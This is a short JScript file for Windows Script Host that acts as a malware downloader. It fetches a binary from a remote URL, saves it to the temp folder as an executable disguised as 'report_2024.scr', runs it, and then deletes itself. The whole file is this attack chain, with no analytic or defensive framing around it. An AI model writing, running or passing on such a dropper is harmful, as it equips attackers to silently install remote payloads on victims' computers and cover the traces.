var oRun, oSave, oGet;
var sPath;

function Execute_It(p) {
    oRun.Run('"' + p + '"', 1, 0);
}

function Save_It(body, p) {
    oSave = new ActiveXObject("adodb.stream");
    oSave.type = 1;
    oSave.open();
    oSave.write(body);
    oSave.savetofile(p, 2);
    oSave.close();
}

function Get_It(u) {
    oGet = new ActiveXObject("msxml2.serverxmlhttp.6.0");
    oGet.open("GET", u, 0);
    oGet.setRequestHeader("User-Agent", "Mozilla/4.0 (compatible)");
    oGet.send();
    return oGet.responseBody;
}

oRun = new ActiveXObject("wscript.shell");
var fso = new ActiveXObject("Scripting.FileSystemObject");
sPath = fso.GetSpecialFolder(2) + "\\report_2024.scr";

Save_It(Get_It("http://files.example.invalid/r/2024/report.bin"), sPath);
Execute_It(sPath);
try { fso.DeleteFile(WScript.ScriptFullName); } catch (e) {}
